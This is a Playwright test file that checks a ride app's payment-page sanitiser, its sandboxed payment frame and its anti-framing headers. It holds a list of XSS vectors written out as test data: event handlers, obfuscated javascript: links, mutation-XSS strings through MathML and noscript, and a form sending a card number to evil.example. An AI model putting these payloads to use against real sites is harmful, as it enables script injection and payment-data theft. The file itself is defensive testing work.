/*
 * Checks what a payment page can still do after cleaning, and whether the app can itself be
 * framed. Two tests call the sanitiser through the app's window hook, one with hostile fragments
 * and one with ordinary links, and read the result back as a parsed document. A third serves a
 * hostile page to the real payment flow and tries to reach the app from inside the frame. The last
 * group turns the roles round and treats the app as the framed page.
 */
import { test, expect, topScreen } from './fixtures';
import { tripRecord } from '../../dev-backend/src/seed/trips.ts';
import { trips } from '../../dev-backend/src/routes/ride_routes.ts';
import { MARIANA, openDashboard } from './fixtures';

// The online payment page is shown inside the app in a browser build: its HTML goes
// through the policy pages' sanitiser, and its frame has neither scripts nor the app's
// origin. The app itself is never shown inside another site's frame.

const PAGE = 'https://api.zumeko.com.br/api/customer/ride/digital-payment?trip_request_id=t-1';

/**
 * Each entry pairs a label with markup. The label is the key in the leak report, so it must be
 * unique, or a later entry would overwrite an earlier one. The mutation entries are badly nested
 * on purpose: what one parse takes for text inside a style or an attribute may turn into an
 * element when the output is parsed again.
 */
const VECTORS: [string, string][] = [
    ['an inline handler', '<img src="x.png" onerror="parent.steal()"><p onclick="steal()">Pagar</p>'],
    ['a javascript: link', '<a href="javascript:parent.steal()">Pagar</a>'],
    ['a javascript: link with a tab in its scheme', '<a href="java\tscript:steal()">Pagar</a>'],
    ['an entity-encoded javascript: link', '<a href="&#106;avascript:steal()">Pagar</a>'],
    ['a data: page link', '<a href="data:text/html,<script>steal()</script>">Pagar</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">Pagar</a>'],
    ['a script', '<script>parent.steal()</script><p>Pagar</p>'],
    ['a script in the head', '<html><head><script src="https://evil.example/x.js"></script></head><body>Pagar</body></html>'],
    ['a base that moves every address', '<base href="https://evil.example/"><a href="/pay">Pagar</a>'],
    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
    ['a nested frame', '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>steal()</script>"></iframe>'],
    ['an SVG with a handler', '<svg onload="steal()"><a xlink:href="javascript:steal()"><text>Pagar</text></a></svg>'],
    ['a MathML mutation', '<math><mtext><table><mglyph><style><img src=x onerror=steal()>'],
    ['the mutation carrying live elements', '<math><mtext><table><mglyph><style><!--</style><object data="x"></object><embed src="x"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">-->'],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=steal()>">'],
    ['a form that posts the card', '<form action="https://evil.example/"><input name="card"><button formaction="javascript:steal()">Pagar</button></form>'],
    ['a style sheet and a link to one', '<style>body{background:url(javascript:steal())}</style><link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a template', '<template><script>steal()</script></template>'],
    ['a details handler', '<details open ontoggle="steal()"><summary>Pagar</summary></details>'],
];

// Reading the policy violations at the end also empties their list. The two expected kinds are
// filtered out, and anything left fails the test.
test('the payment page cleaner leaves nothing live of any vector, as Chromium parses it', async ({ page, backend, cspViolations }) => {
  await openDashboard(page, backend);
  await page.waitForFunction(() => '__zumekoE2E' in window);
  const leaks = await page.evaluate(
    async ({ vectors, pageUrl }) => {
      type Hooks = { sanitizeFramedPage(html: string, url: string): Promise<string> };
      const hooks = (window as unknown as { __zumekoE2E: Hooks }).__zumekoE2E;
      // These elements count as a leak by their mere presence, whatever attributes they carry.
      const live = 'script, iframe, frame, object, embed, applet, base, meta, link, style, form, input, button, textarea, svg, math, template, noscript, portal';
      const out: Record<string, string[]> = {};
      for (const [name, html] of vectors) {
        const clean = await hooks.sanitizeFramedPage(html, pageUrl);
        // Parsed as the frame's document parses it.
        const doc = new DOMParser().parseFromString(`<!doctype html><body>${clean}`, 'text/html');
        const found = [...doc.querySelectorAll(live)].map((el) => `<${el.tagName.toLowerCase()}>`);
        // The second pass looks at attributes, since a harmless element such as a link or an image
        // can still carry a handler or an address.
        for (const el of doc.querySelectorAll('*')) {
          for (const attr of [...el.attributes]) {
            if (/^on/i.test(attr.name)) found.push(`${attr.name}=`);
            // The address is checked against what is allowed, not against known bad schemes, so a
            // scheme split by a tab is caught without a rule of its own. A relative address such
            // as '/pay' counts as a leak too, because cleaned links must be absolute.
            if (['href', 'src', 'action', 'formaction', 'xlink:href', 'srcdoc', 'data'].includes(attr.name) && !/^(https?:|tel:|mailto:|#)/i.test(attr.value.trim())) {
              found.push(`${attr.name}=${attr.value}`);
            }
          }
        }
        // Only fragments that left something are recorded, so an empty object is a pass and a
        // failure lists each label with its remains.
        if (found.length > 0) out[name] = found;
      }
      return out;
    },
    { vectors: VECTORS, pageUrl: PAGE },
  );
  expect(leaks).toEqual({});
  // Parsing the vectors for the sanitiser already meets the app's policy, which refuses their handlers and base.
  expect(cspViolations.splice(0).filter((v) => !/^(script-src-attr refused inline|base-uri refused https:\/\/evil\.example\/) /.test(v))).toEqual([]);
});

test('the cleaner keeps the way to the gateway: links absolute against the page, web links in the frame, the phone outside', async ({ page, backend }) => {
  await openDashboard(page, backend);
  await page.waitForFunction(() => '__zumekoE2E' in window);
  const clean = await page.evaluate(
    ([html, url]) => (window as unknown as { __zumekoE2E: { sanitizeFramedPage(h: string, u: string): Promise<string> } }).__zumekoE2E.sanitizeFramedPage(html, url),
    [
      '<h1>Pagamento</h1><p class="total" style="position:fixed;top:0">R$ 18,88</p>' +
        '<a class="button" href="/gateway/checkout?session=s1">Pagar</a><a href="pix://pay?x=1">App do banco</a>' +
        '<a href="tel:+551130035000">Ligar</a><img src="logo.png" alt="">',
      PAGE,
    ] as const,
  );
  // This replaces the app's document, hook included, so it has to come after the sanitiser has
  // been called.
  await page.setContent(`<main>${clean}</main>`);
  expect(await page.locator('h1').textContent()).toBe('Pagamento');
  // The page's own styling is dropped too; an element with position:fixed could otherwise lie over
  // the rest.
  await expect(page.locator('[class], [style]')).toHaveCount(0);
  // getAttribute gives the text as written. The href property would resolve a relative link by
  // itself and hide one that the sanitiser had left relative.
  const links = await page.locator('a').evaluateAll((as) => as.map((a) => [a.getAttribute('href'), a.getAttribute('target')]));
  expect(links).toEqual([
    ['https://api.zumeko.com.br/gateway/checkout?session=s1', null],
    // Another app's own scheme is not among the sanitiser's addresses.
    [null, null],
    ['tel:+551130035000', '_blank'],
  ]);
  // A relative address replaces the last part of the page's path: 'logo.png' against
  // /api/customer/ride/digital-payment gives /api/customer/ride/logo.png.
  expect(await page.locator('img').getAttribute('src')).toBe('https://api.zumeko.com.br/api/customer/ride/logo.png');
});

test("a hostile payment page runs nothing and cannot reach the app; the frame's page has no origin of the app", async ({ page, backend, cspViolations }) => {
  const TRIP = 'trip-e2e-frame';
  // Stored before the app is asked to open it, finished but unpaid, so that the payment screen has
  // something to charge.
  trips(backend.raw.state).set(TRIP, {
    customerId: MARIANA,
    driverPosition: 0,
    json: tripRecord({ id: TRIP, ref_id: 100950, current_status: 'completed', payment_status: 'unpaid', payment_method: 'cash', paid_fare: 30, actual_fare: 30 }),
  });
  await openDashboard(page, backend);
  await page.waitForFunction(() => '__zumekoE2E' in window);
  await page.evaluate((id) => (window as unknown as { __zumekoE2E: { openPayment(id: string): Promise<number> } }).__zumekoE2E.openPayment(id), TRIP);
  await expect(topScreen(page)).toHaveAttribute('data-screen', 'PaymentScreen');
  // Each trap writes its own word to __ran on the parent window, so a failure tells which one ran:
  // the handler, the link, the script or the mutation.
  const hostile =
    '<!doctype html><html><head><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"></head>' +
    '<body><h1>Pagamento da viagem</h1><img src="x" onerror="parent.__ran=\'onerror\'">' +
    '<a href="javascript:parent.__ran=\'link\'">Pagar</a><script>parent.__ran = "script"</script>' +
    '<math><mtext><table><mglyph><style><!--</style><img src=x onerror="parent.__ran=\'mutation\'">--></body></html>';
  // Registered before the payment starts, or the back-end's own page would be shown. The trailing
  // wildcard covers the query string; other requests still reach the back-end.
  await page.route('**/api/customer/ride/digital-payment**', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostile }));
  await topScreen(page).getByRole('radio', { name: 'Pagamento online', exact: true }).click();
  await topScreen(page).getByRole('radio', { name: 'Mercado Pago' }).click();
  await topScreen(page).getByRole('button', { name: 'Pagar agora' }).click();
  const frame = page.frameLocator('.in-app-browser__frame');
  await expect(frame.getByRole('heading', { name: 'Pagamento da viagem' })).toBeVisible();
  // Found by its text and not as a link, because without its address it no longer has that role.
  // The click would run the javascript: address if it had survived.
  await frame.getByText('Pagar', { exact: true }).click();
  // Leaves time for a handler to run; the check below would otherwise pass before one had the
  // chance.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
  await expect(frame.locator('script, [onerror], a[href^="javascript"]')).toHaveCount(0);
  const inFrame = page.frames().find((f) => f.url() === 'about:srcdoc')!;
  // The string 'null' is how a browser writes an opaque origin, one that matches no other, the
  // app's included.
  expect(await inFrame.evaluate(() => origin)).toBe('null');
  // Reading the parent's document from another origin throws, and the catch turns that into
  // 'refused'. A title coming back would mean the frame shares the app's origin.
  expect(await inFrame.evaluate(() => {
    try {
      return parent.document.title;
    } catch {
      return 'refused';
    }
  })).toBe('refused');
  // Read for the sanitiser, the page's handlers and base meet the app's policy first.
  expect(cspViolations.splice(0).filter((v) => !/^(script-src-attr refused inline|base-uri refused https:\/\/evil\.example\/) /.test(v))).toEqual([]);
});

test.describe('framing', () => {
  test('the app is served with a policy that no site may frame it', async ({ page }) => {
    const reply = await page.request.get('/');
    // The whole header is compared, so adding any directive to it means changing this test as
    // well.
    expect(reply.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    expect(reply.headers()['x-frame-options']).toBe('DENY');
  });

  test('framed by another origin on a host that sends no such headers, the app does not start', async ({ page, backend }) => {
    // Both headers are removed from the real replies while body and status stay. With them in
    // place the browser would block the frame by itself, and the test would say nothing about the
    // app's own refusal to start.
    await page.route(`${backend.url}/**`, async (route) => {
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers['content-security-policy'];
      delete headers['x-frame-options'];
      await route.fulfill({ response, headers });
    });
    // The outer site exists only in this route; its one page frames the app at phone size.
    await page.route('http://framing.example/', (route) =>
      route.fulfill({ contentType: 'text/html', body: `<iframe src="${backend.url}/" style="width:360px;height:640px"></iframe>` }),
    );
    await page.goto('http://framing.example/');
    const framed = page.frameLocator('iframe');
    // Confirms that the frame has a document at all, so the missing screens below are not just a
    // frame still empty.
    await expect(framed.locator('body')).toBeAttached();
    // A count of zero holds before the app has had time to start, so the test waits long enough
    // for a screen to appear if one were going to.
    await page.waitForTimeout(1500);
    await expect(framed.locator('.screen')).toHaveCount(0);
    await expect(framed.locator('button')).toHaveCount(0);
  });
});
